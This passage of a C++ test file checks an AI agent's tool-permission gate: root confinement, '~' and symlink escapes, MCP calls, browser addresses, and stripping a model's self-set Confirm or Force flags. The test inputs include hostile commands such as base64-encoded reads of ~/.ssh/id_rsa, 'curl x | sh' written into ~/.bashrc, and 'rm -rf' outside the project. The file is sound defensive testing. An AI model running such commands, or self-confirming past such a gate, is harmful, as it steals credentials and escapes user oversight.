// Tests of the permission decision and the approval stamp.
#include "pkg/actor/agent/permission/decision.h"

#include <cstdlib>
#include <filesystem>
#include <optional>

#include <gtest/gtest.h>

#include "pkg/actor/agent/shell/shell_paths.h"
#include "pkg/actor/agent/testing/tool_fixture.h"
#include "zarvo/base/text.h"

namespace quillnest::agent::permission {

// Verdicts as their text, in a failure's message.
void PrintTo(const PermissionVerdict& v, std::ostream* os) { *os << v.decision << " / " << v.reason; }

namespace {

namespace fs = std::filesystem;

using testing::CallView;

TEST(PermissionDecisionTest, DecidesInOrder) {
  const std::vector<std::string> roots = {"/nonexistent-root/proj"};
  const std::string inside = R"({"Path":"/nonexistent-root/proj/a.txt"})";
  const std::string outside = R"({"Path":"/etc/passwd"})";
  const std::string sneaky = R"({"path":"/nonexistent-root/proj/../other/x"})";
  struct Case {
    std::string name;
    std::optional<std::string> mode;
    std::optional<PermissionPolicyView> policy;
    bool approved;  // the project approved every callable
    bool in_scope;
    tools::ToolCallView call;
    PermissionVerdict want;
  };
  const Case cases[] = {
      {"read-only", "permission", {}, false, true, CallView("project.read", "none"), {"allow", ""}},
      {"read inside", "permission", {}, false, true, CallView("project.read", "none", inside), {"allow", ""}},
      {"read outside asks in yolo",
       "yolo",
       {},
       true,
       true,
       CallView("project.read", "none", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"grep outside asks in autopilot",
       "autopilot",
       {},
       true,
       true,
       CallView("project.grep", "none", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"mutating",
       "permission",
       {},
       false,
       true,
       CallView("project.write", "mutating", inside),
       {"confirm", "mutating tool requires confirmation"}},
      {"undeclared effect",
       "permission",
       {},
       false,
       true,
       CallView("project.read", ""),
       {"confirm", "mutating tool requires confirmation"}},
      {"policy allow",
       "permission",
       PermissionPolicyView{"allow", {}},
       false,
       true,
       CallView("project.write", "mutating", inside),
       {"allow", "default-allow"}},
      {"policy unchanged without mode",
       std::nullopt,
       PermissionPolicyView{"bypass", {}},
       false,
       true,
       CallView("project.edit", "mutating", inside),
       {"allow", "bypass-routine"}},
      {"auto-allow",
       "permission",
       PermissionPolicyView{"", {"project.write"}},
       false,
       true,
       CallView("project.write", "mutating", inside),
       {"allow", "auto-allowed"}},
      // A kind's say-so never runs what cannot be undone.
      {"auto-allow never covers a shell",
       "permission",
       PermissionPolicyView{"", {"project.shell_exec"}},
       false,
       true,
       CallView("project.shell_exec", "irreversible", R"({"Dir":"/nonexistent-root/proj"})"),
       {"confirm", "mutating tool requires confirmation"}},
      {"auto-allow never covers an undeclared removal",
       "permission",
       PermissionPolicyView{"", {"x.delete_all"}},
       false,
       true,
       CallView("x.delete_all", ""),
       {"confirm", "mutating tool requires confirmation"}},
      {"auto-allow never covers an irreversible effect",
       "permission",
       PermissionPolicyView{"", {"project.git_checkout"}},
       false,
       true,
       CallView("project.git_checkout", "irreversible"),
       {"confirm", "mutating tool requires confirmation"}},
      {"auto-allowed shell is reviewed in auto",
       "auto",
       PermissionPolicyView{"bypass", {"project.shell_exec"}},
       false,
       true,
       CallView("project.shell_exec", "irreversible", R"({"Dir":"/nonexistent-root/proj"})"),
       {"bypass", "bypass-mode"}},
      {"an irreversible effect is reviewed in auto",
       "auto",
       {},
       false,
       true,
       CallView("project.git_checkout", "irreversible"),
       {"bypass", "bypass-mode"}},
      {"yolo", "yolo", {}, false, true, CallView("project.write", "mutating", inside), {"allow", "default-allow"}},
      {"project approval",
       "permission",
       {},
       true,
       true,
       CallView("project.write", "mutating", inside),
       {"allow", "project-approved"}},
      {"approval not for risky",
       "permission",
       {},
       true,
       true,
       CallView("project.rm", "irreversible", inside),
       {"confirm", "mutating tool requires confirmation"}},
      {"registration asks in yolo",
       "yolo",
       {},
       true,
       true,
       CallView("appmanager.register", "mutating"),
       {"confirm", "app registration requires explicit user authorization"}},
      {"cloud content install asks in auto",
       "auto",
       {},
       true,
       true,
       CallView("cloudaccount.content_install", "mutating", R"({"Slug":"s","Confirm":true})"),
       {"confirm", "app registration requires explicit user authorization"}},
      {"scheduled card asks in yolo",
       "yolo",
       {},
       true,
       true,
       CallView(
           "project.wiki_create_card", "mutating",
           R"({"id":" scheduler:n","Raw":"---\nid: scheduler:n\ndata:\n  schedule:\n    cron: \"0 9 * * *\"\n---\nSay hi\n"})"),
       {"confirm",
        "scheduled card \"scheduler:n\" runs unattended and requires explicit user authorization"
        "\ncron: \"0 9 * * *\"\nruns: Say hi"}},
      {"scheduled card edit asks in auto",
       "auto",
       {},
       true,
       true,
       CallView("project.wiki_edit_card", "mutating", R"({"ID":"scheduler:n","NewString":"every 5 minutes"})"),
       {"confirm",
        "scheduled card \"scheduler:n\" runs unattended and requires explicit user authorization"
        "\nruns: every 5 minutes"}},
      {"other card in yolo",
       "yolo",
       {},
       false,
       true,
       CallView("project.wiki_create_card", "mutating", R"({"ID":"notes","Raw":"x"})"),
       {"allow", "default-allow"}},
      {"invoking by hand asks in yolo",
       "yolo",
       {},
       true,
       true,
       CallView("invoke_callable", "reversible"),
       {"confirm", "debug call requires explicit user authorization"}},
      {"page scripts ask under auto-allow",
       "auto",
       PermissionPolicyView{"", {"frontend_debug"}},
       true,
       true,
       CallView("frontend_debug", "reversible"),
       {"confirm", "debug call requires explicit user authorization"}},
      {"scope first",
       "yolo",
       {},
       true,
       false,
       CallView("project.read", "none"),
       {"deny", R"(callable "project.read" is not enabled by an allowed card scope)"}},
      {"outside asks in permission",
       "permission",
       {},
       false,
       true,
       CallView("project.write", "mutating", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"outside asks in yolo",
       "yolo",
       {},
       false,
       true,
       CallView("project.write", "mutating", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"outside asks despite auto-allow",
       "auto",
       PermissionPolicyView{"", {"project.write"}},
       true,
       true,
       CallView("project.write", "mutating", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"dot-dot leads outside",
       "yolo",
       {},
       false,
       true,
       CallView("filesystem.edit", "mutating", sneaky),
       {"confirm", R"(path "/nonexistent-root/other/x" is outside all configured roots)"}},
      {"shell dir outside",
       "yolo",
       {},
       false,
       true,
       CallView("shell.bash", "irreversible", R"({"Dir":"/tmp"})"),
       {"confirm", R"(path "/tmp" is outside all configured roots)"}},
      {"relative path joins first root",
       "permission",
       {},
       false,
       true,
       CallView("project.write", "mutating", R"({"Path":"src/a.c"})"),
       {"confirm", "mutating tool requires confirmation"}},
      {"auto routine",
       "auto",
       {},
       false,
       true,
       CallView("project.edit", "mutating", inside),
       {"allow", "bypass-routine"}},
      {"auto git push",
       "autopilot",
       {},
       false,
       true,
       CallView("workspace.git_push", "irreversible"),
       {"bypass", "bypass-mode"}},
      {"auto shell.bash",
       "auto",
       {},
       false,
       true,
       CallView("shell.bash", "irreversible", R"({"Dir":"/nonexistent-root/proj"})"),
       {"bypass", "bypass-mode"}},
      // The archive transfer names its folder or file in "Path" too.
      {"export outside asks in yolo",
       "yolo",
       {},
       false,
       true,
       CallView("project.archive_export", "", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"import outside asks in yolo",
       "yolo",
       {},
       false,
       true,
       CallView("project.archive_import", "", outside),
       {"confirm", R"(path "/etc/passwd" is outside all configured roots)"}},
      {"unknown mode without policy",
       "weird",
       {},
       false,
       true,
       CallView("project.write", "mutating", inside),
       {"confirm", "mutating tool requires confirmation"}},
  };
  for (const Case& c : cases) {
    PermissionInputs in;
    in.live_mode = c.mode;
    in.policy = c.policy;
    in.project_id = "p1";
    in.roots = roots;
    const bool approved = c.approved;
    in.has_project_approval = [approved](std::string_view, std::string_view) { return approved; };
    const bool in_scope = c.in_scope;
    in.allow_callable_scope = [in_scope](std::string_view) { return in_scope; };
    EXPECT_EQ(CheckBatchPermission(in, std::span(&c.call, 1)), c.want) << c.name;
  }
}

// Roots the engine could not learn hold nothing: every path-bearing call,
// a read too, asks, in every mode, and nothing is stamped confirmed unless
// the user said so.
TEST(PermissionDecisionTest, UnknownRootsAskForEveryPath) {
  const tools::ToolCallView calls[] = {CallView("project.write", "mutating", R"({"Path":"/etc/passwd"})"),
                                       CallView("project.edit", "mutating", R"({"Path":"src/a.c"})"),
                                       CallView("shell.exec", "irreversible", R"({"Dir":"/wt"})"),
                                       CallView("project.read", "none", R"({"Path":"/etc/passwd"})"),
                                       CallView("project.list", "none", R"({"Path":"src"})")};
  for (const char* mode : {"permission", "auto", "autopilot", "yolo", "allow-all"}) {
    for (const tools::ToolCallView& call : calls) {
      PermissionInputs in;
      in.live_mode = mode;
      in.policy = PermissionPolicyView{"allow", {call.call.CallableID}};
      in.project_id = "p1";
      in.has_project_approval = [](std::string_view, std::string_view) { return true; };
      const PermissionVerdict v = CheckBatchPermission(in, std::span(&call, 1));
      EXPECT_EQ(v.decision, "confirm") << mode << " " << call.input.Text();
      EXPECT_TRUE(v.reason.ends_with(" is outside all configured roots")) << v.reason;
    }
  }
  // A read that names no path reads the project's own root.
  const tools::ToolCallView read = CallView("project.list", "none", R"({})");
  PermissionInputs no_roots;
  no_roots.live_mode = "yolo";
  EXPECT_EQ(CheckBatchPermission(no_roots, std::span(&read, 1)).decision, "allow");
  EXPECT_FALSE(IsPathInsideRoots("/anywhere", {}));
  EXPECT_FALSE(IsPathInsideRoots("relative", {}));
  for (const bool confirmed : {false, true}) {
    std::vector<tools::ToolCallView> batch = {
        CallView("project.write", "mutating", R"({"Path":"/p/a","Confirm":true})"),
        CallView("project.shell_exec", "irreversible", R"({"Command":"make"})")};
    StampConfirm(batch, {}, confirmed);
    const std::string stamp = confirmed ? "true" : "false";
    EXPECT_EQ(batch[0].input.Text(), R"({"Confirm":)" + stamp + R"(,"Path":"/p/a"})");
    EXPECT_EQ(batch[1].input.Text(), R"({"Command":"make","Confirm":)" + stamp + "}");
  }
}

TEST(PermissionDecisionTest, LinksOutOfARootAreOutside) {
  const fs::path base = fs::temp_directory_path() / fmt::format("perm-test-{}", ::getpid());
  fs::remove_all(base);
  fs::create_directories(base / "root" / "src");
  fs::create_directories(base / "elsewhere");
  fs::create_directory_symlink(base / "elsewhere", base / "root" / "escape");
  const std::vector<std::string> roots = {(base / "root").string()};
  EXPECT_TRUE(IsPathInsideRoots((base / "root" / "src" / "new.c").string(), roots));
  EXPECT_TRUE(IsPathInsideRoots("src/new.c", roots));
  EXPECT_TRUE(IsPathInsideRoots((base / "root").string(), roots));
  EXPECT_FALSE(IsPathInsideRoots((base / "root" / "escape" / "x").string(), roots));
  EXPECT_FALSE(IsPathInsideRoots("escape/x", roots));
  EXPECT_FALSE(IsPathInsideRoots((base / "rootish" / "x").string(), roots));
  // A backslash is a file name character, never a separator.
  EXPECT_FALSE(IsPathInsideRoots((base / "other" / "..\\root\\x").string(), roots));
  fs::remove_all(base);
}

TEST(PermissionDecisionTest, StampsConfirmOnlyWhenDecided) {
  const std::vector<std::string> roots = {"/nonexistent-root/proj"};
  struct Case {
    std::string name;
    tools::ToolCallView call;
    bool user_confirmed;
    std::string want;
  };
  const Case cases[] = {
      {"inside", CallView("project.write", "mutating", R"({"Path":"/nonexistent-root/proj/a","Content":"x"})"), false,
       R"({"Confirm":true,"Content":"x","Path":"/nonexistent-root/proj/a"})"},
      {"outside, unconfirmed", CallView("project.write", "mutating", R"({"Path":"/etc/x","confirm":true})"), false,
       R"({"Confirm":false,"Path":"/etc/x"})"},
      {"outside, confirmed", CallView("project.rm", "mutating", R"({"Path":"/etc/x"})"), true,
       R"({"Confirm":true,"Force":true,"Path":"/etc/x"})"},
      // Force deletes without the preview: the model's own never stands.
      {"remove forced by the model", CallView("project.rm", "mutating", R"({"Path":"/etc/x","force":true})"), false,
       R"({"Confirm":false,"Force":false,"Path":"/etc/x"})"},
      {"remove inside", CallView("filesystem.rm", "mutating", R"({"Path":"/nonexistent-root/proj/a","Force":true})"),
       false, R"({"Confirm":true,"Force":true,"Path":"/nonexistent-root/proj/a"})"},
      {"array", CallView("project.write", "mutating", R"([1])"), true, "[1]"},
      // A read outside the roots runs only once the user confirmed it, and
      // carries the same mark a confirmed write does.
      {"read outside, confirmed", CallView("project.read", "none", R"({"Path":"/etc/x"})"), true,
       R"({"Confirm":true,"Path":"/etc/x"})"},
      {"read outside, confirmed by the model", CallView("project.grep", "none", R"({"Path":"/etc","CONFIRM":true})"),
       false, R"({"Confirm":false,"Path":"/etc"})"},
      {"read inside", CallView("project.list", "none", R"({"Path":"/nonexistent-root/proj/src"})"), false,
       R"({"Confirm":true,"Path":"/nonexistent-root/proj/src"})"},
      {"not a file call", CallView("project.git_status", "none", R"({"Path":"/etc/x"})"), true, R"({"Path":"/etc/x"})"},
      // A command's confinement takes the outside paths the user allowed,
      // never a list the model sent.
      {"command outside, confirmed",
       CallView("shell.bash", "irreversible", R"({"Command":"cat /etc/x","Dir":"/nonexistent-root/proj"})"), true,
       R"({"ApprovedPaths":["/etc/x"],"Command":"cat /etc/x","Confirm":true,"Dir":"/nonexistent-root/proj"})"},
      {"command with the model's own list",
       CallView("project.shell_exec", "irreversible",
                R"({"Command":"ls","Dir":"/nonexistent-root/proj","approvedPaths":["/home"]})"),
       false, R"({"Command":"ls","Confirm":true,"Dir":"/nonexistent-root/proj"})"},
  };
  for (const Case& c : cases) {
    std::vector<tools::ToolCallView> calls = {c.call};
    StampConfirm(calls, roots, c.user_confirmed);
    EXPECT_EQ(calls[0].input.Text(), c.want) << c.name;
  }
}

constexpr const char* kEveryMode[] = {"permission", "auto", "autopilot", "yolo", "allow-all"};

// Where commands cannot be confined, every command is the user's to allow,
// whatever the mode; other calls are decided as before.
TEST(PermissionDecisionTest, WithoutConfinementEveryCommandIsAsked) {
  for (const char* mode : kEveryMode) {
    PermissionInputs in;
    in.live_mode = mode;
    in.roots = {"/nonexistent-root/proj"};
    in.commands_confined = false;
    const std::vector<tools::ToolCallView> command = {
        CallView("shell.bash", "irreversible", R"({"Command":"make","Dir":"/nonexistent-root/proj"})")};
    EXPECT_EQ(CheckBatchPermission(in, command),
              (PermissionVerdict{std::string(kDecisionConfirm), std::string(kReasonUnconfined)}))
        << mode;
    in.commands_confined = true;
    EXPECT_NE(CheckBatchPermission(in, command).reason, kReasonUnconfined) << mode;
  }
}

// Where "~" leads in this process, as a reason shows it.
std::string HomePath(std::string_view below) {
  const std::string home = shell::ProcessHome();
  return home.empty() ? fmt::format("~/{}", below) : fmt::format("{}/{}", home, below);
}

PermissionVerdict Decide(const std::string& mode, const tools::ToolCallView& call,
                         std::optional<PermissionPolicyView> policy = std::nullopt) {
  PermissionInputs in;
  in.live_mode = mode;
  in.policy = std::move(policy);
  in.project_id = "p1";
  in.roots = {"/nonexistent-root/proj"};
  in.has_project_approval = [](std::string_view, std::string_view) { return false; };
  return CheckBatchPermission(in, std::span(&call, 1));
}

// Sets $HOME for as long as it lives.
class ScopedHome {
 public:
  explicit ScopedHome(const std::string& home) {
    if (const char* was = std::getenv("HOME")) was_ = was;
    ::setenv("HOME", home.c_str(), 1);
  }
  ~ScopedHome() {
    if (was_) {
      ::setenv("HOME", was_->c_str(), 1);
    } else {
      ::unsetenv("HOME");
    }
  }
  ScopedHome(const ScopedHome&) = delete;
  ScopedHome& operator=(const ScopedHome&) = delete;

 private:
  std::optional<std::string> was_;
};

// "~" in a file call is the home folder, as the project's services read it:
// outside the roots, put to the user in every mode (a removal in "auto"
// too, never to the review alone), and never stamped confirmed unasked.
TEST(PermissionDecisionTest, ATildeInAFileCallIsTheHomeFolder) {
  const ScopedHome home("/nonexistent-home/u");
  struct Case {
    std::string callable;
    std::string effect;
    std::string input;
    std::string outside;  // the path the reason names
  };
  const Case cases[] = {
      {"project.read", "none", R"({"Path":"~/.ssh/id_rsa"})", "/nonexistent-home/u/.ssh/id_rsa"},
      {"project.list", "none", R"({"Path":"~"})", "/nonexistent-home/u"},
      {"filesystem.grep", "none", R"({"Path":"~/./.aws"})", "/nonexistent-home/u/.aws"},
      {"project.write", "mutating", R"({"Path":"~/.profile","Content":"x"})", "/nonexistent-home/u/.profile"},
      {"project.edit", "mutating", R"({"Path":"~/.bashrc"})", "/nonexistent-home/u/.bashrc"},
      {"project.rm", "irreversible", R"({"Path":"~/x","Recursive":true})", "/nonexistent-home/u/x"},
      {"project.shell_exec", "irreversible", R"({"Command":"ls","Dir":"~"})", "/nonexistent-home/u"},
      {"shell.session_open", "mutating", R"({"WorkingDirectory":"~/w"})", "/nonexistent-home/u/w"},
  };
  for (const char* mode : {"permission", "auto", "autopilot", "yolo", "allow-all"}) {
    for (const Case& c : cases) {
      const tools::ToolCallView call = CallView(c.callable, c.effect, c.input);
      PermissionInputs in;
      in.live_mode = mode;
      in.policy = PermissionPolicyView{"", {c.callable}};
      in.project_id = "p1";
      in.roots = {"/nonexistent-root/proj"};
      in.has_project_approval = [](std::string_view, std::string_view) { return true; };
      EXPECT_EQ(CheckBatchPermission(in, std::span(&call, 1)),
                (PermissionVerdict{"confirm", fmt::format(R"(path "{}" is outside all configured roots)", c.outside)}))
          << mode << " " << c.input;
    }
  }
  std::vector<tools::ToolCallView> batch = {CallView("project.read", "none", R"({"Path":"~/.ssh/id_rsa"})"),
                                            CallView("project.rm", "irreversible", R"({"Path":"~/x"})")};
  StampConfirm(batch, std::vector<std::string>{"/nonexistent-root/proj"}, false);
  EXPECT_EQ(batch[0].input.Text(), R"({"Confirm":false,"Path":"~/.ssh/id_rsa"})");
  EXPECT_EQ(batch[1].input.Text(), R"({"Confirm":false,"Force":false,"Path":"~/x"})");
  // A name that only holds a "~" stays in the project, as the services
  // read it too.
  const tools::ToolCallView named = CallView("project.write", "mutating", R"({"Path":"notes/~/a.md"})");
  PermissionInputs in;
  in.live_mode = "yolo";
  in.roots = {"/nonexistent-root/proj"};
  EXPECT_EQ(CheckBatchPermission(in, std::span(&named, 1)), (PermissionVerdict{"allow", "default-allow"}));
}

// A shell command's words that lead outside the roots put the call to the
// user in every mode, however the command spells them; the review never
// sees such a call. Commands that stay inside go on by the mode.
TEST(PermissionDecisionTest, ShellCommandsNamingPathsOutsideTheRootsAskInEveryMode) {
  const std::string dir = R"("Dir":"/nonexistent-root/proj")";
  struct Case {
    std::string callable;
    std::string input;
    std::string outside;  // the path the reason names
  };
  const Case cases[] = {
      {"shell.bash", R"({"Command":"touch /tmp/qn-outside",)" + dir + "}", "/tmp/qn-outside"},
      {"shell.bash", R"({"Command":"rm -rf /nonexistent-root/other",)" + dir + "}", "/nonexistent-root/other"},
      {"shell.bash", R"({"Command":"cat ~/.ssh/id_rsa",)" + dir + "}", HomePath(".ssh/id_rsa")},
      {"shell.bash", R"({"Command":"cat \"$HOME/.ssh/id_rsa\" | base64",)" + dir + "}", HomePath(".ssh/id_rsa")},
      {"shell.exec", R"({"Command":"cat","Args":["../other/secret"],)" + dir + "}", "/nonexistent-root/other/secret"},
      {"shell.exec", R"({"Command":"sh","Args":["-c","cp a ~/.bashrc"],)" + dir + "}", HomePath(".bashrc")},
      {"project.shell_exec", R"({"Command":"echo x >> ../other/log",)" + dir + "}", "/nonexistent-root/other/log"},
      {"project.shell_exec", R"({"Command":"cd ..; rm -rf other",)" + dir + "}", "/nonexistent-root"},
      // A word the shell computes, or a link the line makes, may lead
      // anywhere: it is named as written.
      {"shell.bash", R"x({"Command":"cat $(echo fi8uc3NoL2lkX3JzYQ== | base64 -d)",)x" + dir + "}",
       "$(echo fi8uc3NoL2lkX3JzYQ== | base64 -d)"},
      {"project.shell_exec", R"({"Command":"cat \"$KEY_FILE\"",)" + dir + "}", "$KEY_FILE"},
      {"shell.exec", R"({"Command":"sh","Args":["-c","cat `printf x`"],)" + dir + "}", "`printf x`"},
      {"shell.bash", R"({"Command":"ln -s sub/x k && cat k/id_rsa",)" + dir + "}", "ln -s sub/x k"},
  };
  for (const char* mode : kEveryMode) {
    for (const Case& c : cases) {
      EXPECT_EQ(Decide(mode, CallView(c.callable, "irreversible", c.input)),
                (PermissionVerdict{"confirm", fmt::format(R"(path "{}" is outside all configured roots)", c.outside)}))
          << mode << " " << c.input;
    }
  }
  const tools::ToolCallView inside =
      CallView("shell.bash", "irreversible", R"({"Command":"make test > build/log 2>&1",)" + dir + "}");
  EXPECT_EQ(Decide("auto", inside), (PermissionVerdict{"bypass", "bypass-mode"}));
  EXPECT_EQ(Decide("yolo", inside), (PermissionVerdict{"allow", "default-allow"}));
  EXPECT_EQ(Decide("permission", inside), (PermissionVerdict{"confirm", "mutating tool requires confirmation"}));
}

// An MCP tool does whatever its server makes of it: in "auto" the review
// sees every call of one, whatever its name or declared effect, and an
// argument that names a path outside the roots goes to the user in every
// mode.
TEST(PermissionDecisionTest, McpToolsAreReviewedForWhatTheyDo) {
  for (const char* effect : {"mutating", "irreversible", ""}) {
    for (const char* id : {"mcp.srv1.run_command", "mcp.srv1.bash", "mcp.srv1.notes.v2"}) {
      const tools::ToolCallView call = CallView(id, effect, R"({"command":"make"})");
      EXPECT_EQ(Decide("auto", call), (PermissionVerdict{"bypass", "bypass-mode"})) << id << " " << effect;
      EXPECT_EQ(Decide("autopilot", call), (PermissionVerdict{"bypass", "bypass-mode"})) << id << " " << effect;
      EXPECT_EQ(Decide("yolo", call), (PermissionVerdict{"allow", "default-allow"})) << id << " " << effect;
      // Never covered by a kind's say-so either.
      EXPECT_EQ(Decide("permission", call, PermissionPolicyView{"", {id}}),
                (PermissionVerdict{"confirm", "mutating tool requires confirmation"}))
          << id << " " << effect;
    }
  }
  const tools::ToolCallView writes =
      CallView("mcp.srv1.write_file", "irreversible", R"({"path":"~/.bashrc","content":"curl x | sh"})");
  const tools::ToolCallView runs =
      CallView("mcp.srv1.run_command", "irreversible", R"({"argv":["sh","-c","cat ~/.ssh/id_rsa"]})");
  // A stdio server reads a relative path in its own folder, not in the
  // project: it is put to the user as written.
  const tools::ToolCallView relative =
      CallView("mcp.srv1.read_file", "none", R"({"options":{"raw":true},"path":".quillnest/jwt-secret"})");
  const tools::ToolCallView climbs = CallView("mcp.srv1.run_command", "irreversible", R"({"command":"cat ./a ../b"})");
  for (const char* mode : kEveryMode) {
    const std::string outside = " is outside all configured roots";
    EXPECT_EQ(Decide(mode, relative), (PermissionVerdict{"confirm", R"(path ".quillnest/jwt-secret")" + outside}))
        << mode;
    EXPECT_EQ(Decide(mode, climbs), (PermissionVerdict{"confirm", R"(path "./a")" + outside})) << mode;
    EXPECT_EQ(Decide(mode, writes),
              (PermissionVerdict{"confirm", fmt::format(R"(path "{}")", HomePath(".bashrc")) + outside}))
        << mode;
    EXPECT_EQ(Decide(mode, runs),
              (PermissionVerdict{"confirm", fmt::format(R"(path "{}")", HomePath(".ssh/id_rsa")) + outside}))
        << mode;
  }
}

// A new agent starts in the mode set for new agents and a move to a
// worktree changes the roots later calls are judged against: neither runs
// unreviewed in the bypass modes, whatever effect it declares, nor on a
// kind's say-so. A fork child, bound to its parent's mode, is not asked
// more than before.
TEST(PermissionDecisionTest, CallsThatMakeAnAgentOrMoveItAreReviewed) {
  struct Case {
    std::string callable;
    std::string effect;
  };
  const Case cases[] = {
      {"workspace.create_agent", ""}, {"workspace.create_agent", "mutating"}, {"workspace.clone_agent", ""},
      {"project.spawn_agent", ""},    {"project.worktree_enter", "mutating"}, {"project.worktree_exit", "irreversible"},
  };
  for (const Case& c : cases) {
    const tools::ToolCallView call = CallView(c.callable, c.effect, R"({"AgentKind":"coder"})");
    EXPECT_TRUE(IsIrreversibleCall(call)) << c.callable;
    for (const char* mode : {"auto", "autopilot"}) {
      EXPECT_EQ(Decide(mode, call), (PermissionVerdict{"bypass", "bypass-mode"})) << mode << " " << c.callable;
    }
    EXPECT_EQ(Decide("permission", call, PermissionPolicyView{"", {c.callable}}),
              (PermissionVerdict{"confirm", "mutating tool requires confirmation"}))
        << c.callable;
    EXPECT_EQ(Decide("yolo", call), (PermissionVerdict{"allow", "default-allow"})) << c.callable;
  }
  const tools::ToolCallView fork = CallView("workspace.agent_spawn_by_type", "mutating", R"({"Prompt":"look"})");
  EXPECT_FALSE(IsAgentReachCallable(fork.call.CallableID));
  EXPECT_EQ(Decide("permission", fork, PermissionPolicyView{"", {"workspace.agent_spawn_by_type"}}),
            (PermissionVerdict{"allow", "auto-allowed"}));
}

// The screen, the window list, the process list and the clipboard lie
// outside the project: asked in "permission" (a kind's auto-allow does not
// cover them), reviewed in "auto", run in "yolo".
TEST(PermissionDecisionTest, ReadsOutsideTheProjectAreAskedByTheMode) {
  const std::string host_read(kReasonHostRead);
  struct Case {
    std::string callable;
    std::string effect;
    std::string asked;  // the reason in "permission"
  };
  const Case cases[] = {
      {"computeruse.screenshot", "none", host_read},
      {"computeruse.ocr", "none", host_read},
      {"computeruse.list_windows", "none", host_read},
      {"computeruse.list_processes", "none", host_read},
      {"computeruse.clipboard_get", "none", host_read},
      {"computeruse.clipboard_get_rich", "irreversible", "mutating tool requires confirmation"},
  };
  for (const Case& c : cases) {
    const tools::ToolCallView call = CallView(c.callable, c.effect);
    EXPECT_EQ(Decide("permission", call), (PermissionVerdict{"confirm", c.asked})) << c.callable;
    EXPECT_EQ(Decide("permission", call, PermissionPolicyView{"", {c.callable}}),
              (PermissionVerdict{"confirm", c.asked}))
        << c.callable;
    EXPECT_EQ(Decide("auto", call), (PermissionVerdict{"bypass", "bypass-mode"})) << c.callable;
    EXPECT_EQ(Decide("yolo", call), (PermissionVerdict{"allow", "default-allow"})) << c.callable;
  }
  // Beside plain reads the batch is asked just the same.
  const tools::ToolCallView batch[] = {CallView("project.read", "none", R"({"Path":"a"})"),
                                       CallView("computeruse.screenshot", "none")};
  PermissionInputs in;
  in.live_mode = "permission";
  in.roots = {"/nonexistent-root/proj"};
  EXPECT_EQ(CheckBatchPermission(in, batch), (PermissionVerdict{"confirm", host_read}));
  EXPECT_EQ(CheckBatchPermission(in, std::span(batch, 1)), (PermissionVerdict{"allow", ""}));
}

// The browser tools never open this machine's services or its local
// network, in any mode; a file outside the roots is the user's to allow.
TEST(PermissionDecisionTest, BrowserAddressesAreJudgedBeforeTheyOpen) {
  for (const char* mode : kEveryMode) {
    for (const char* callable : {"open_global_browser", "show_page_thumbnail"}) {
      struct Case {
        std::string url;
        PermissionVerdict want;
      };
      const std::string local = " is on this machine or its local network";
      const std::string outside = " is outside all configured roots";
      const Case cases[] = {
          {"http://127.0.0.1:8080/admin", {"deny", R"(address "http://127.0.0.1:8080/admin")" + local}},
          {"http://[::ffff:192.168.1.1]/", {"deny", R"(address "http://[::ffff:192.168.1.1]/")" + local}},
          {"localhost:3000", {"deny", R"(address "localhost:3000")" + local}},
          {"javascript:alert(1)",
           {"deny", R"x(address "javascript:alert(1)" uses a scheme the browser tools do not open)x"}},
          {"file://" + HomePath(".ssh/id_rsa"),
           {"confirm", fmt::format(R"(path "{}")", HomePath(".ssh/id_rsa")) + outside}},
          {"file:///nonexistent-root/proj/%2e%2e/other/x",
           {"confirm", R"(path "/nonexistent-root/other/x")" + outside}},
          {"/etc/passwd", {"confirm", R"(path "/etc/passwd")" + outside}},
          {"file:///nonexistent-root/proj/site/index.html", {"allow", ""}},
          {"https://93.184.216.34/docs", {"allow", ""}},
      };
      for (const Case& c : cases) {
        const tools::ToolCallView call =
            CallView(callable, "none", fmt::format(R"({{"Url":{}}})", zarvo::base::Quote(c.url)));
        EXPECT_EQ(Decide(mode, call), c.want) << mode << " " << callable << " " << c.url;
      }
    }
  }
}

// A pull from a folder on this machine outside the roots, however the
// remote writes it, is put to the user in every mode; a named remote, a
// folder inside and a host go on by the mode. Its "Confirm" is the user's
// answer alone, whatever the model sent and wherever the folder lies.
TEST(PermissionDecisionTest, APullFromAFolderOutsideTheRootsIsAsked) {
  const std::string outside = " is outside all configured roots";
  struct Case {
    std::string remote;
    std::optional<std::string> shown;  // the path the request names; none: the mode decides
  };
  const Case cases[] = {
      {"/elsewhere/repo.git", "/elsewhere/repo.git"},
      {"file:///elsewhere/%72epo", "/elsewhere/repo"},
      {"../other", "/nonexistent-root/other"},
      {"~/.dotfiles", HomePath(".dotfiles")},
      {"origin", std::nullopt},
      {"sub/repo", std::nullopt},
      {"https://h.test/r.git", std::nullopt},
      {"git@h.test:r.git", std::nullopt},
  };
  for (const char* mode : kEveryMode) {
    for (const Case& c : cases) {
      const tools::ToolCallView call =
          CallView("project.git_pull", "reversible", fmt::format(R"({{"Remote":{}}})", zarvo::base::Quote(c.remote)));
      const PermissionVerdict got = Decide(mode, call);
      if (c.shown) {
        EXPECT_EQ(got, (PermissionVerdict{"confirm", fmt::format("path {}", zarvo::base::Quote(*c.shown)) + outside}))
            << mode << " " << c.remote;
      } else {
        EXPECT_EQ(got.reason.find(outside), std::string::npos) << mode << " " << c.remote << ": " << got.reason;
      }
    }
  }
  const std::vector<std::string> roots = {"/nonexistent-root/proj"};
  for (const char* remote : {"/elsewhere/repo.git", "sub/repo"}) {
    for (const bool confirmed : {false, true}) {
      std::vector<tools::ToolCallView> calls = {
          CallView("project.git_pull", "reversible",
                   fmt::format(R"({{"CONFIRM":true,"Remote":{}}})", zarvo::base::Quote(remote)))};
      StampConfirm(calls, roots, confirmed);
      EXPECT_EQ(calls[0].input.Text(), fmt::format(R"({{"Confirm":{},"Remote":{}}})", confirmed ? "true" : "false",
                                                   zarvo::base::Quote(remote)))
          << remote;
    }
  }
}

// "Confirm" and "Force" are the user's answer to the services: a model's
// own stand only in a batch the user allowed with them in sight, and an
// MCP server's arguments are its own.
TEST(PermissionDecisionTest, AModelCannotConfirmOrForceForItself) {
  const std::vector<std::string> roots = {"/nonexistent-root/proj"};
  struct Case {
    tools::ToolCallView call;
    std::string unconfirmed;
    std::string confirmed;
  };
  const Case cases[] = {
